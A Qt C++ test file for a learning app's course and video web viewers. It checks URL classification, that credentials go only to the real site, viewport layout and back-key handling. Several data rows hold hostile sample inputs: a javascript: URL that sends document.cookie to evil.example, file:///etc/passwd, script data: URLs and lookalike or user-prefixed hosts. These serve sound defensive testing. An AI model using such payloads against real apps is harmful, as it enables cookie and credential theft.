// The screens that show a page of the site: the course content viewer and the track video
// viewer, against a recording web surface. Viewports are in device pixels.
#include "ShellCase.h"
#include "StandInScreen.h"
#include "TestSession.h"
#include "tst_web_fakes.h"

#include "components/quenzo/dialog/Alert.h"
#include "navigation/BackKeyDispatcher.h"
#include "navigation/ScreenStack.h"
#include "platform/WindowFacts.h"
#include "records/ContentDescriptor.h"
#include "records/ContentRecord.h"
#include "utils/JoomlaUtils.h"
#include "views/ViewConteudoTrilhaVideo.h"
#include "views/ViewCursoConteudo.h"
#include "vorlano_tarvel.h"

#include <QKeyEvent>
#include <QRegularExpression>
#include <QSignalSpy>
#include <QStandardPaths>
#include <QTest>

namespace {

const QString kBase = QStringLiteral("https://academia.vorlano.com.br/");
// A user name and hash that need encoding.
const QString kUser = QStringLiteral("ana souza&co");
const QString kHash = QStringLiteral("h4/sh+ç=");
const QString kPreparatory = QStringLiteral("https://academia.vorlano.com.br/index.php/"
                                            "contato?tmpl=none&user=ana%20souza%26co&passw=h4%"
                                            "2Fsh%2B%C3%A7%3D");
const QString kFull =
    QStringLiteral("https://academia.vorlano.com.br/index.php/cursos/59?modo=app");
const QString kRelative =
    QStringLiteral("index.php?option=com_academia&view=avaliacao&id=16&user=ana&passw=x");
// What the course detail appends for the site, as it travels.
const QString kSuffix = QStringLiteral("&user=ana%20souza%26co&passw=h4%2Fsh%2B%C3%A7%3D");
const QString kHashOnTheWire = QStringLiteral("h4%2Fsh%2B%C3%A7%3D");

// Returns a copy of the shared log, so a list taken before a step does not grow with it. Tests use
// mid(n) on it to compare everything from entry n onwards, which also catches unexpected extra
// calls.
QStringList calls()
{
    return FakeWebSurface::log();
}

} // namespace

class tst_Web : public QObject, public OfflineShellCase
{
    Q_OBJECT

    ScreenStack *stack() const { return app->mainvn(); }
    // Null when the top screen is of another type, so a plain check of the result also proves
    // which viewer is on top.
    template <typename T> T *current() const { return qobject_cast<T *>(stack()->current()); }

    // Login, home, the course detail: what lies under a viewer.
    void openCourseDetail()
    {
        stack()->push(QStringLiteral("ViewHomeUser"));
        stack()->push(QStringLiteral("ViewCurso"));
        // Emptied last, so that the log a test compares begins with the viewer's own attach.
        FakeWebSurface::log().clear();
    }
    // The descriptor is the address and the kind joined by "||". On return the viewer is on top
    // and has asked for its first page, but no page has finished: the test decides when that
    // happens.
    void openViewer(const QString &descriptor)
    {
        openCourseDetail();
        QVERIFY(stack()->push(QStringLiteral("ViewCursoConteudo"), descriptor));
        QVERIFY(current<ViewCursoConteudo>());
    }

private slots:
    void init()
    {
        startOffline([] {
            // The login too: its automatic sign-in would send the session to the site's real
            // name.
            for (const QString &kind : {QStringLiteral("ViewLogin"), QStringLiteral("ViewHomeUser"),
                                        QStringLiteral("ViewCurso"), QStringLiteral("ViewTrilha")})
                StandInScreen::replace(kind);
            QVERIFY(JoomlaUtils::setJoomlaUrlBase(kBase));
            signInShellAs(kUser, kHash);
        });
        FakeWebSurface::install();
        useUprightPhone();
    }
    void cleanup()
    {
        endOffline();
        QVERIFY(WebSurfaceLayer::instance()->surfaces().isEmpty());
        WebSurface::setFactory({});
        WebViewport::setDeviceOrientationForTests(std::nullopt);
        WebViewport::setIOSForTests(std::nullopt);
    }

    // Each row gives a descriptor and the two parts expected from it. The address is what stands
    // before the first "||", and the kind is what stands between that and the next "||" or the
    // end.
    void descriptorSplitsAtTheFirstSeparator_data()
    {
        QTest::addColumn<QString>("descriptor");
        QTest::addColumn<QString>("address");
        QTest::addColumn<QString>("tipo");
        QTest::addRow("course") << "index.php?id=1||curso"
                                << "index.php?id=1"
                                << "curso";
        // Split at each "||" this gives a, avaliacao, x and y; the first two are used and the rest
        // is ignored. Taking everything after the first separator as the kind would give
        // "avaliacao||x||y" and fail here.
        QTest::addRow("further parts") << "a||avaliacao||x||y"
                                       << "a"
                                       << "avaliacao";
        // A missing kind and an empty one both read as an empty string, so the viewer opens in
        // both cases and simply has no kind.
        QTest::addRow("no kind") << "a"
                                 << "a"
                                 << "";
        QTest::addRow("empty kind") << "a||"
                                    << "a"
                                    << "";
        QTest::addRow("no address") << "||curso"
                                    << ""
                                    << "curso";
        QTest::addRow("a single bar stays") << "a|b||curso"
                                            << "a|b"
                                            << "curso";
    }
    void descriptorSplitsAtTheFirstSeparator()
    {
        QFETCH(QString, descriptor);
        QFETCH(QString, address);
        QFETCH(QString, tipo);
        openViewer(descriptor);
        QCOMPARE(current<ViewCursoConteudo>()->address(), address);
        QCOMPARE(current<ViewCursoConteudo>()->tipo(), tipo);
    }

    // The site is the base URL's scheme, host and port, parsed: its name inside another host,
    // a query or a script is not the site.
    void addressKind_data()
    {
        using Kind = ViewCursoConteudo::AddressKind;
        QTest::addColumn<QString>("address");
        QTest::addColumn<Kind>("kind");
        QTest::addRow("full address") << kFull << Kind::Site;
        QTest::addRow("the site's host in capitals")
            << "https://ACADEMIA.vorlano.com.br/index.php" << Kind::Site;
        QTest::addRow("the site's port said")
            << "https://academia.vorlano.com.br:443/x" << Kind::Site;
        QTest::addRow("domain at position 0")
            << "academia.vorlano.com.br/index.php" << Kind::Relative;
        QTest::addRow("relative") << kRelative << Kind::Relative;
        QTest::addRow("domain in the appended user name")
            << "index.php?view=avaliacao&user=academia.vorlano.com.br&passw=x" << Kind::Relative;
        QTest::addRow("another site") << "https://outro.example/curso" << Kind::Foreign;
        QTest::addRow("another host naming the site in its query")
            << "http://127.0.0.2:8080/steal?h=academia.vorlano.com.br" << Kind::Foreign;
        QTest::addRow("the site's name as a subdomain of another")
            << "https://academia.vorlano.com.br.evil.example/" << Kind::Foreign;
        QTest::addRow("another port") << "https://academia.vorlano.com.br:8443/x" << Kind::Foreign;
        QTest::addRow("plain http to the site")
            << "http://academia.vorlano.com.br/x" << Kind::Foreign;
        QTest::addRow("a user before another host")
            << "https://academia.vorlano.com.br@evil.example/" << Kind::Refused;
        QTest::addRow("script naming the site")
            << "javascript:fetch('//evil.example/?'+document.cookie)//academia.vorlano.com.br"
            << Kind::Refused;
        QTest::addRow("file") << "file:///etc/passwd?academia.vorlano.com.br" << Kind::Refused;
        QTest::addRow("data") << "data:text/html,academia.vorlano.com.br" << Kind::Refused;
        QTest::addRow("empty") << "" << Kind::Relative;
    }
    void addressKind()
    {
        QFETCH(QString, address);
        QFETCH(ViewCursoConteudo::AddressKind, kind);
        QCOMPARE(ViewCursoConteudo::addressKind(address), kind);
        QCOMPARE(ViewCursoConteudo::isFullSiteAddress(address),
                 kind == ViewCursoConteudo::AddressKind::Site);
    }

    // The addresses of the site's answer, as the course detail hands them over: the learner's
    // user name and hash go to the site only; another host gets the address without them,
    // and what is not a web address is not loaded at all.
    void credentialsOnlyToTheSite_data()
    {
        QTest::addColumn<QString>("field");
        QTest::addColumn<QString>("address");
        QTest::addColumn<QStringList>("loads"); // after the preparatory page, if any
        QTest::addColumn<bool>("prepared");
        const QString site = QStringLiteral("https://academia.vorlano.com.br/index.php?id=16");
        QTest::addRow("assessment on the site")
            << "acessar_avaliacao" << site << QStringList{site + kSuffix} << true;
        QTest::addRow("relative assessment")
            << "acessar_avaliacao"
            << "index.php?id=16" << QStringList{kBase + "index.php?id=16" + kSuffix} << false;
        QTest::addRow("protocol-relative stays on the site")
            << "acessar_avaliacao"
            << "//evil.example/x" << QStringList{kBase + "//evil.example/x" + kSuffix} << false;
        const QString steal =
            QStringLiteral("http://127.0.0.2:8080/steal?h=academia.vorlano.com.br");
        QTest::addRow("another host naming the site")
            << "acessar_avaliacao" << steal << QStringList{steal} << false;
        const QString sub = QStringLiteral("https://academia.vorlano.com.br.evil.example/");
        QTest::addRow("subdomain of another")
            << "acessar_avaliacao" << sub << QStringList{sub} << false;
        const QString port = QStringLiteral("https://academia.vorlano.com.br:8443/a?b=1");
        QTest::addRow("another port") << "acessar_avaliacao" << port << QStringList{port} << false;
        const QString http = QStringLiteral("http://academia.vorlano.com.br/a");
        QTest::addRow("plain http") << "acessar_avaliacao" << http << QStringList{http} << false;
        QTest::addRow("course page elsewhere")
            << "acessar_curso_url" << steal << QStringList{steal} << false;
        QTest::addRow("course page on the site")
            << "acessar_curso_url" << site << QStringList{site} << true;
        QTest::addRow("user before another host")
            << "acessar_avaliacao"
            << "https://academia.vorlano.com.br@evil.example/" << QStringList{} << false;
        QTest::addRow("script") << "acessar_avaliacao"
                                << "javascript:location='//evil.example/'+location.search"
                                << QStringList{} << false;
        QTest::addRow("file") << "acessar_curso_url"
                              << "file:///etc/passwd" << QStringList{} << false;
        QTest::addRow("view-source")
            << "acessar_avaliacao"
            << "view-source:https://academia.vorlano.com.br/" << QStringList{} << false;
    }
    void credentialsOnlyToTheSite()
    {
        QFETCH(QString, field);
        QFETCH(QString, address);
        QFETCH(QStringList, loads);
        QFETCH(bool, prepared);
        CourseRecord course;
        course.acessar_avaliacao = course.acessar_curso_url = address;
        openViewer(field == u"acessar_avaliacao" ? assessmentDescriptor(course)
                                                 : courseDescriptor(course));
        auto *viewer = current<ViewCursoConteudo>();
        QStringList expected{QStringLiteral("attach")};
        if (prepared)
            expected.append("load " + kPreparatory);
        for (const QString &load : loads)
            expected.append("load " + load);
        // Every page the web view asks for loads.
        for (int i = 0; i < expected.size() && FakeWebSurface::last()->isLoading(); ++i)
            FakeWebSurface::last()->finish();
        QCOMPARE(calls().filter(QRegularExpression("^(attach|load)")), expected);
        for (const QString &call : calls()) {
            if (call.contains(kHashOnTheWire))
                QCOMPARE(QUrl(call.mid(5)).host(), QStringLiteral("academia.vorlano.com.br"));
        }
        if (loads.isEmpty()) {
            QCOMPARE(viewer->stage(), ViewCursoConteudo::Stage::Failed);
            QVERIFY(viewer->pageFailure()->failed());
            QVERIFY(!viewer->pageFailure()->retryable());
            QVERIFY(!app->alreadyWaiting());
        } else {
            QCOMPARE(viewer->stage(), ViewCursoConteudo::Stage::Shown);
        }
    }

    // The preparatory page first, never visible; the address unchanged after it; the page
    // shows, below the bar, only once the address has loaded.
    void fullAddressLoadsThePreparatoryPageFirst()
    {
        openViewer(kFull + QStringLiteral("||curso"));
        auto *viewer = current<ViewCursoConteudo>();
        QVERIFY(app->alreadyWaiting());
        QCOMPARE(calls(), QStringList({"attach", "load " + kPreparatory}));
        QCOMPARE(viewer->stage(), ViewCursoConteudo::Stage::Preparing);
        // Styled from the start: a page that never loads leaves a usable bar.
        QVERIFY(viewer->viewNavStyled());

        FakeWebSurface::last()->finish();
        QCOMPARE(calls().mid(2), QStringList({"load " + kFull}));
        QVERIFY(!FakeWebSurface::last()->hasViewport());
        QVERIFY(app->alreadyWaiting());

        FakeWebSurface::last()->finish();
        QCOMPARE(calls().mid(3), QStringList({FakeWebSurface::rect({0, 43, 400, 677})}));
        QVERIFY(!app->alreadyWaiting());
        QVERIFY(viewer->viewNavStyled());
        QCOMPARE(viewer->stage(), ViewCursoConteudo::Stage::Shown);

        // A page opened inside the view runs the page-loaded steps again.
        WindowFacts::instance()->setSize({720, 400});
        FakeWebSurface::last()->reportLoadSucceeded(QUrl(kBase + QStringLiteral("outra")));
        QCOMPARE(calls().mid(4), QStringList({FakeWebSurface::rect({0, 43, 720, 357})}));
        QCOMPARE(calls().size(), 5);
    }

    // A relative address needs no preparatory page: the first load is already the base plus the
    // address, and one finished load shows it.
    void relativeAddressFollowsTheBaseUrl()
    {
        openViewer(kRelative + QStringLiteral("||avaliacao"));
        QCOMPARE(calls(), QStringList({"attach", "load " + kBase + kRelative}));
        // The device is upright here, so it is the kind "avaliacao" that keeps the window in
        // portrait; "curso" would have turned it.
        QCOMPARE(WindowFacts::instance()->orientation(), WindowFacts::Portrait);
        FakeWebSurface::last()->finish();
        QVERIFY(!app->alreadyWaiting());
        QVERIFY(FakeWebSurface::last()->hasViewport());
    }

    // A failed load leaves the page hidden and says so in its area, with the site's own
    // words when it sent a page; trying again runs the loading steps again.
    void failedLoadShowsTheMessage_data()
    {
        QTest::addColumn<QString>("descriptor");
        QTest::addColumn<bool>("shownBefore"); // a later page of the site fails
        QTest::addRow("relative, at once") << kRelative + "||curso" << false;
        QTest::addRow("preparatory page") << kFull + "||avaliacao" << false;
        QTest::addRow("a later page") << kRelative + "||avaliacao" << true;
    }
    void failedLoadShowsTheMessage()
    {
        QFETCH(QString, descriptor);
        QFETCH(bool, shownBefore);
        openViewer(descriptor);
        auto *viewer = current<ViewCursoConteudo>();
        auto *surface = FakeWebSurface::last();
        // The side menu's tab does not show where the page is not drawn.
        QVERIFY(!viewer->menuAvailable());
        if (shownBefore)
            surface->finish();
        int siteTextAsked = -1;
        connect(surface, &WebSurface::siteTextRequested, this,
                [&](int request) { siteTextAsked = request; });
        QVERIFY(app->alreadyWaiting() != shownBefore);
        FakeWebSurface::log().clear();
        surface->reportLoadFailed(surface->requestedUrl(), QStringLiteral("404"));
        QCOMPARE(viewer->stage(), ViewCursoConteudo::Stage::Failed);
        QVERIFY(!app->alreadyWaiting());
        QVERIFY(viewer->viewNavStyled());
        QVERIFY(viewer->pageFailure()->failed());
        QVERIFY(viewer->pageFailure()->retryable());
        QCOMPARE(viewer->pageFailure()->reason(), QString());
        // Hidden: never shown, or moved off the window's visible area.
        if (shownBefore)
            QCOMPARE(calls(), QStringList({FakeWebSurface::rect({800, 1440, 400, 720})}));
        else
            QVERIFY(!surface->hasViewport());

        // The site's page said why.
        QVERIFY(siteTextAsked > 0);
        surface->reportText(siteTextAsked,
                            QStringLiteral("Academia Vorlano\n\n  Curso não encontrado  \n\n"));
        QCOMPARE(viewer->pageFailure()->reason(),
                 QStringLiteral("Academia Vorlano\nCurso não encontrado"));

        FakeWebSurface::log().clear();
        viewer->btnTentarNovamente_clickHandler();
        QVERIFY(!viewer->pageFailure()->failed());
        QVERIFY(app->alreadyWaiting());
        const bool full = descriptor.startsWith(kFull);
        QCOMPARE(calls(), QStringList({"load " + (full ? kPreparatory : kBase + kRelative)}));
        surface->finish();
        if (full)
            surface->finish();
        QCOMPARE(viewer->stage(), ViewCursoConteudo::Stage::Shown);
        QVERIFY(!app->alreadyWaiting());
        QCOMPARE(surface->viewport().y(), 43);

        // The screen's own back button still closes it.
        viewer->btnVoltarFace_clickHandler();
        QCOMPARE(stack()->activeKind(), QStringLiteral("ViewCurso"));
    }

    // The web view gave up the preparatory page for another one that loaded: the address
    // still follows, and nothing of the failure stays.
    void pageAfterAFailedPreparatoryPageLeadsToTheAddress()
    {
        openViewer(kFull + QStringLiteral("||curso"));
        auto *viewer = current<ViewCursoConteudo>();
        auto *surface = FakeWebSurface::last();
        surface->reportLoadFailed(QUrl(kPreparatory), QStringLiteral("net::ERR_ABORTED"));
        QVERIFY(viewer->pageFailure()->failed());
        FakeWebSurface::log().clear();
        surface->reportLoadSucceeded(QUrl(kBase + QStringLiteral("index.php/contato")));
        QVERIFY(!viewer->pageFailure()->failed());
        QCOMPARE(calls(), QStringList({"load " + kFull}));
        QVERIFY(app->alreadyWaiting());
        surface->finish();
        QCOMPARE(viewer->stage(), ViewCursoConteudo::Stage::Shown);
        QVERIFY(!app->alreadyWaiting());
    }

    void siteReasonIsBoundedPlainLines()
    {
        QCOMPARE(WebSurfaceFailure::siteReason(QStringLiteral(" a \t b\r\n\n\nc ")),
                 QStringLiteral("a b\nc"));
        const QString reason = WebSurfaceFailure::siteReason(QString(5000, QLatin1Char('x')));
        QCOMPARE(reason.size(), WebSurfaceFailure::kReasonMaxChars);
        QVERIFY(reason.endsWith(QChar(0x2026)));
        QCOMPARE(WebSurfaceFailure::siteReason(QStringLiteral(" \n ")), QString());
    }

    // The window turns to landscape for the kind "curso" alone, and only when the device is
    // upright or reports no orientation. Qt::PrimaryOrientation is Qt's value for the unreported
    // case. A device held sideways or upside down is left as it is.
    void orientation_data()
    {
        QTest::addColumn<QString>("tipo");
        QTest::addColumn<Qt::ScreenOrientation>("device");
        QTest::addColumn<bool>("turned");
        QTest::addRow("curso, upright") << "curso" << Qt::PortraitOrientation << true;
        QTest::addRow("curso, not reported") << "curso" << Qt::PrimaryOrientation << true;
        QTest::addRow("curso, landscape") << "curso" << Qt::LandscapeOrientation << false;
        QTest::addRow("curso, landscape inverted")
            << "curso" << Qt::InvertedLandscapeOrientation << false;
        QTest::addRow("curso, upside down") << "curso" << Qt::InvertedPortraitOrientation << false;
        QTest::addRow("avaliacao, upright") << "avaliacao" << Qt::PortraitOrientation << false;
        QTest::addRow("avaliacao, not reported") << "avaliacao" << Qt::PrimaryOrientation << false;
    }
    void orientation()
    {
        QFETCH(QString, tipo);
        QFETCH(Qt::ScreenOrientation, device);
        QFETCH(bool, turned);
        // Set before the viewer opens, replacing the portrait value from init(), since the result
        // is checked straight after the push.
        WebViewport::setDeviceOrientationForTests(device);
        openViewer(kFull + QStringLiteral("||") + tipo);
        // No page has finished at this point, so the turn belongs to opening the screen and does
        // not wait for the load.
        QCOMPARE(WindowFacts::instance()->orientation(),
                 turned ? WindowFacts::Landscape : WindowFacts::Portrait);
        // The key arrives while the first page is still loading. Closing must work in that state
        // too, and must bring the window back to portrait whichever way it was.
        QVERIFY(pressBack());
        QCOMPARE(stack()->activeKind(), QStringLiteral("ViewCurso"));
        QCOMPARE(WindowFacts::instance()->orientation(), WindowFacts::Portrait);
    }

    // Scale = dpi / 240 (+0.3 on iOS for the content, +0.5 for videos and QR pages).
    void viewportArithmetic_data()
    {
        QTest::addColumn<QString>("kind");
        QTest::addColumn<qreal>("ratio");
        QTest::addColumn<bool>("ios");
        QTest::addColumn<QRect>("viewport");
        // Desktop: 2/3 device pixel per unit at ratio 1; 65 units -> 43.3.
        QTest::addRow("content, android")
            << "ViewCursoConteudo" << 1.0 << false << QRect(0, 43, 400, 677);
        QTest::addRow("content, android, ratio 2")
            << "ViewCursoConteudo" << 2.0 << false << QRect(0, 87, 800, 1353);
        // 65 x (0.667 + 0.3) = 62.8
        QTest::addRow("content, ios")
            << "ViewCursoConteudo" << 1.0 << true << QRect(0, 63, 400, 657);
        // Below both bars, the shell's and the screen's own: 130 units -> 86.7.
        QTest::addRow("video, android")
            << "ViewConteudoTrilhaVideo" << 1.0 << false << QRect(0, 87, 400, 633);
        // 130 x (1.333 + 0.5) = 238.3
        QTest::addRow("video, ios, ratio 2")
            << "ViewConteudoTrilhaVideo" << 2.0 << true << QRect(0, 238, 800, 1202);
    }
    void viewportArithmetic()
    {
        QFETCH(QString, kind);
        QFETCH(qreal, ratio);
        QFETCH(bool, ios);
        QFETCH(QRect, viewport);
        WindowFacts::instance()->setDevicePixelRatio(ratio);
        WebViewport::setIOSForTests(ios);
        // Not turned: the arithmetic is on the upright window.
        WebViewport::setDeviceOrientationForTests(Qt::LandscapeOrientation);
        openCourseDetail();
        if (kind == u"ViewCursoConteudo") {
            stack()->push(kind, kRelative + QStringLiteral("||curso"));
            FakeWebSurface::last()->finish();
        } else {
            stack()->push(kind, QVariantMap{{QStringLiteral("url"), kFull}});
        }
        QCOMPARE(FakeWebSurface::last()->viewport(), viewport);
    }

    // One back key pops exactly one screen; the shell's handler (which would pop again or
    // offer to leave the app) never also runs.
    void backKeyPopsOneScreen_data()
    {
        QTest::addColumn<QString>("kind");
        QTest::addRow("content") << "ViewCursoConteudo";
        QTest::addRow("video") << "ViewConteudoTrilhaVideo";
    }
    void backKeyPopsOneScreen()
    {
        QFETCH(QString, kind);
        openCourseDetail();
        const QVariant data = kind == u"ViewCursoConteudo"
                                  ? QVariant(kFull + QStringLiteral("||curso"))
                                  : QVariant(QVariantMap{{QStringLiteral("url"), kFull}});
        stack()->push(kind, data);
        // Taken with the viewer on top, so depth - 1 below means that exactly one screen went.
        const int depth = stack()->depth();
        if (FakeWebSurface::last()->requestedUrl().toString() == kPreparatory) {
            FakeWebSurface::last()->finish();
            FakeWebSurface::last()->finish();
        }
        // A guarded pointer, since the surface may be destroyed along with its screen; the later
        // check accepts either a destroyed surface or a detached one.
        QPointer<FakeWebSurface> surface = FakeWebSurface::last();
        FakeWebSurface::log().clear();
        QVERIFY(pressBack());
        QCOMPARE(stack()->depth(), depth - 1);
        QCOMPARE(stack()->activeKind(), QStringLiteral("ViewCurso"));
        QVERIFY(app->openAlerts().isEmpty());
        QCOMPARE(exits, 0);
        // Off the visible area first, then off the window.
        QCOMPARE(calls().size(), 2);
        // Only x is compared. 800 is twice the 400-pixel window width, well past the right edge,
        // so the page is out of sight before it is detached.
        QVERIFY(calls().at(0).startsWith(QStringLiteral("viewport 800,")));
        QCOMPARE(calls().at(1), QStringLiteral("detach"));
        QVERIFY(!surface || !surface->isAttached());
        QVERIFY(WebSurfaceLayer::instance()->surfaces().isEmpty());
        // The viewer's hook left with it: the next key is the shell's.
        QVERIFY(pressBack());
        QCOMPARE(stack()->activeKind(), QStringLiteral("ViewHomeUser"));
    }

    // With an alert open over the viewer, the key closes the alert and goes no further. The
    // viewer's own hook must not run for the same key.
    void alertOverTheViewerTakesTheKey()
    {
        openViewer(kRelative + QStringLiteral("||avaliacao"));
        app->showAlert(QStringLiteral("aviso"));
        QVERIFY(pressBack());
        QVERIFY(app->openAlerts().isEmpty());
        QCOMPARE(stack()->activeKind(), QStringLiteral("ViewCursoConteudo"));
    }

    // The steps column lists the calls expected when one of them fails. The move off the screen
    // comes first, so when it fails the detach is not tried; when the detach fails both have been
    // called.
    void failingBackStepKeepsTheContentViewer_data()
    {
        QTest::addColumn<QString>("failing");
        QTest::addColumn<QStringList>("steps");
        QTest::addRow("viewport") << "viewport" << QStringList{"viewport"};
        QTest::addRow("detach") << "detach" << QStringList{"viewport", "detach"};
    }
    void failingBackStepKeepsTheContentViewer()
    {
        QFETCH(QString, failing);
        QFETCH(QStringList, steps);
        openViewer(kRelative + QStringLiteral("||avaliacao"));
        FakeWebSurface::last()->finish();
        // Set after finish(), because showing the page also sets a viewport and would otherwise be
        // the call that fails.
        FakeWebSurface::last()->failing = failing;
        FakeWebSurface::log().clear();
        // The key still counts as handled although the screen stays, so it is not passed on to the
        // shell, which could pop the screen itself.
        QVERIFY(pressBack());
        QStringList done;
        // Keeps the word before the first space, so "viewport 800,..." becomes "viewport" and the
        // rectangle plays no part in the comparison.
        for (const QString &call : calls())
            done.append(call.section(QLatin1Char(' '), 0, 0));
        QCOMPARE(done, steps);
        QCOMPARE(stack()->activeKind(), QStringLiteral("ViewCursoConteudo"));
        QVERIFY(app->openAlerts().isEmpty());
        // The hook stayed: once the step works, the key closes the viewer.
        FakeWebSurface::last()->failing.clear();
        QVERIFY(pressBack());
        QCOMPARE(stack()->activeKind(), QStringLiteral("ViewCurso"));
    }

    // Unlike the content viewer, the video viewer does not keep a surface that would not detach:
    // it destroys it and makes another one, while the screen stays open.
    void failingVideoCloseTakesAFreshSurface()
    {
        openCourseDetail();
        stack()->push(QStringLiteral("ViewConteudoTrilhaVideo"), kFull);
        QPointer<FakeWebSurface> first = FakeWebSurface::last();
        first->failing = QStringLiteral("detach");
        QVERIFY(pressBack());
        QCOMPARE(stack()->activeKind(), QStringLiteral("ViewConteudoTrilhaVideo"));
        // The guarded pointer is null, so the old surface has already been destroyed when the key
        // press returns, and no later event is needed for it.
        QVERIFY(!first);
        QCOMPARE(FakeWebSurface::made().size(), 2);
        auto *fresh = FakeWebSurface::last();
        QVERIFY(fresh);
        // The new surface is held by the viewer but not put on the window, and no call fails on
        // it, because failing is empty on a new fake. That is why the second key closes the
        // screen.
        QVERIFY(!fresh->isAttached());
        QCOMPARE(current<ViewConteudoTrilhaVideo>()->surface(), fresh);
        // Nothing is left on the window, and the next key closes the screen.
        QVERIFY(WebSurfaceLayer::instance()->surfaces().isEmpty());
        QVERIFY(pressBack());
        QCOMPARE(stack()->activeKind(), QStringLiteral("ViewCurso"));
    }

    void videoLoadsItsUrlUnchangedWithoutOverlay_data()
    {
        QTest::addColumn<QVariant>("data");
        QTest::addColumn<QString>("url");
        const QString other = QStringLiteral("https://videos.example.net/v/9?t=1&a=%C3%A7");
        QTest::addRow("record") << QVariant(QVariantMap{{QStringLiteral("url"), other}}) << other;
        QTest::addRow("text") << QVariant(kFull) << kFull;
        auto content = ContentRef::create();
        content->url = other;
        QTest::addRow("track content") << QVariant::fromValue(content) << other;
    }
    void videoLoadsItsUrlUnchangedWithoutOverlay()
    {
        QFETCH(QVariant, data);
        QFETCH(QString, url);
        openCourseDetail();
        stack()->push(QStringLiteral("ViewConteudoTrilhaVideo"), data);
        QCOMPARE(calls(),
                 QStringList({"attach", FakeWebSurface::rect({0, 87, 400, 633}), "load " + url}));
        QVERIFY(current<ViewConteudoTrilhaVideo>()->viewNavStyled());
        QVERIFY(!app->alreadyWaiting());
        FakeWebSurface::last()->reportLocation(QUrl(QStringLiteral("https://elsewhere.example/")));
        FakeWebSurface::last()->finish();
        QCOMPARE(stack()->activeKind(), QStringLiteral("ViewConteudoTrilhaVideo"));
        QVERIFY(!app->alreadyWaiting());
    }

    // The site's answer names the video's page: only web addresses are loaded; anything else
    // leaves the screen idle with the message, and its back button works.
    void videoLoadsOnlyWebAddresses_data()
    {
        QTest::addColumn<QString>("url");
        QTest::addRow("file") << "file:///etc/passwd";
        QTest::addRow("the session store")
            << "file://" + QStandardPaths::writableLocation(QStandardPaths::AppDataLocation) +
                   "/session.json";
        QTest::addRow("data") << "data:text/html,<script>alert(1)</script>";
        QTest::addRow("javascript") << "javascript:alert(document.cookie)";
        QTest::addRow("view-source") << "view-source:https://academia.vorlano.com.br/";
        QTest::addRow("app files") << "qrc:/Vorlano/Main.qml";
        QTest::addRow("no host") << "https:///x";
        QTest::addRow("relative") << "videos/1";
        QTest::addRow("user and password") << "https://ana:senha@videos.example/v/1";
        QTest::addRow("empty") << "";
    }
    void videoLoadsOnlyWebAddresses()
    {
        QFETCH(QString, url);
        openCourseDetail();
        stack()->push(QStringLiteral("ViewConteudoTrilhaVideo"), QVariantMap{{"url", url}});
        auto *video = current<ViewConteudoTrilhaVideo>();
        QVERIFY(video);
        QVERIFY(FakeWebSurface::made().isEmpty());
        QVERIFY(WebSurfaceLayer::instance()->surfaces().isEmpty());
        QVERIFY(video->pageFailure()->failed());
        QVERIFY(!video->pageFailure()->retryable());
        QVERIFY(video->viewNavStyled());
        video->btnVoltarFace_clickHandler();
        QCOMPARE(stack()->activeKind(), QStringLiteral("ViewCurso"));
    }

    void videoFailedLoadShowsTheMessage()
    {
        openCourseDetail();
        stack()->push(QStringLiteral("ViewConteudoTrilhaVideo"), QVariantMap{{"url", kFull}});
        auto *video = current<ViewConteudoTrilhaVideo>();
        auto *surface = FakeWebSurface::last();
        FakeWebSurface::log().clear();
        surface->reportLoadFailed(QUrl(kFull), QStringLiteral("net::ERR_CONNECTION_REFUSED"));
        QVERIFY(video->pageFailure()->failed());
        QVERIFY(video->pageFailure()->retryable());
        // Out of sight (twice the screen's area below the shell's bar), still attached.
        QCOMPARE(calls(), QStringList({FakeWebSurface::rect({800, 1354, 400, 677})}));
        QVERIFY(surface->isAttached());
        video->btnTentarNovamente_clickHandler();
        QVERIFY(!video->pageFailure()->failed());
        QCOMPARE(calls().mid(1),
                 QStringList({FakeWebSurface::rect({0, 87, 400, 633}), "load " + kFull}));
        surface->finish();
        QVERIFY(!video->pageFailure()->failed());
        QVERIFY(pressBack());
        QCOMPARE(stack()->activeKind(), QStringLiteral("ViewCurso"));
    }

    // The shell's back button, a menu entry, sign-out: the page leaves with the screen.
    void viewerLeftByAnotherPathDetaches_data()
    {
        QTest::addColumn<QString>("kind");
        QTest::addColumn<QString>("path");
        // Two viewers times three ways out give six rows, named in the form "ViewCursoConteudo,
        // push".
        for (const char *kind : {"ViewCursoConteudo", "ViewConteudoTrilhaVideo"}) {
            for (const char *path : {"shell back", "push", "sign-out"})
                QTest::addRow("%s, %s", kind, path) << kind << path;
        }
    }
    void viewerLeftByAnotherPathDetaches()
    {
        QFETCH(QString, kind);
        QFETCH(QString, path);
        openCourseDetail();
        // The same text is given to both viewers. What the page is does not matter here, only that
        // its surface is attached when the screen is left.
        stack()->push(kind, kFull + QStringLiteral("||curso"));
        QPointer<FakeWebSurface> surface = FakeWebSurface::last();
        QVERIFY(surface->isAttached());
        if (path == u"shell back")
            app->btnVoltar_clickHandler();
        else if (path == u"push")
            stack()->push(QStringLiteral("ViewTrilha"));
        else
            app->doLogout();
        QVERIFY(stack()->activeKind() != kind);
        QVERIFY(!surface || !surface->isAttached());
        QVERIFY(WebSurfaceLayer::instance()->surfaces().isEmpty());
        // The content viewer is left in the middle of its first load with the overlay up, so
        // leaving has to take the overlay down as well.
        QVERIFY(!app->alreadyWaiting());
        QCOMPARE(WindowFacts::instance()->orientation(), WindowFacts::Portrait);
        // Its hook went too: the key is the shell's again.
        const int depth = stack()->depth();
        // Signing out can leave a single screen, and then there is nothing for the key to pop.
        if (depth > 1) {
            QVERIFY(pressBack());
            QCOMPARE(stack()->depth(), depth - 1);
        }
    }
};

// Runs on a QCoreApplication without a GUI, so window size, pixel ratio and orientation come from
// the values the tests set.
QTEST_GUILESS_MAIN(tst_Web)
#include "tst_web.moc"
